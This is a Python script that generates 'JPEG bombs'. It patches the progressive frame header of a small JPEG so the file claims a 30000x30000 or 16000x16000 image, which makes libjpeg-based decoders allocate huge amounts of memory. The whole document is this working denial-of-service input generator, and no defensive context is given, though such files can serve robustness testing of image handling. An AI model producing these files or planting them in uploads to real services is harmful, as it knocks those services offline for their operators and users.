#!/usr/bin/env python3
"""JPEG bombs: small progressive JFIF files whose frame header claims a huge
image (libjpeg would hold a coefficient for each of its pixels).

make_jpeg_bombs.py OUT_FOLDER SMALL.jpg LARGER.jpg
"""
import sys
from pathlib import Path


def claiming(jpeg, width, height):
    at = jpeg.find(b"\xff\xc2")
    assert at > 0, "no progressive frame header"
    out = bytearray(jpeg)
    out[at + 5 : at + 9] = height.to_bytes(2, "big") + width.to_bytes(2, "big")
    return bytes(out)


def main():
    out = Path(sys.argv[1])
    out.mkdir(parents=True, exist_ok=True)
    small = Path(sys.argv[2]).read_bytes()
    larger = Path(sys.argv[3]).read_bytes()
    (out / "bomb30000.jpg").write_bytes(claiming(small, 30000, 30000))
    (out / "bomb16000.jpg").write_bytes(claiming(larger, 16000, 16000))


if __name__ == "__main__":
    main()
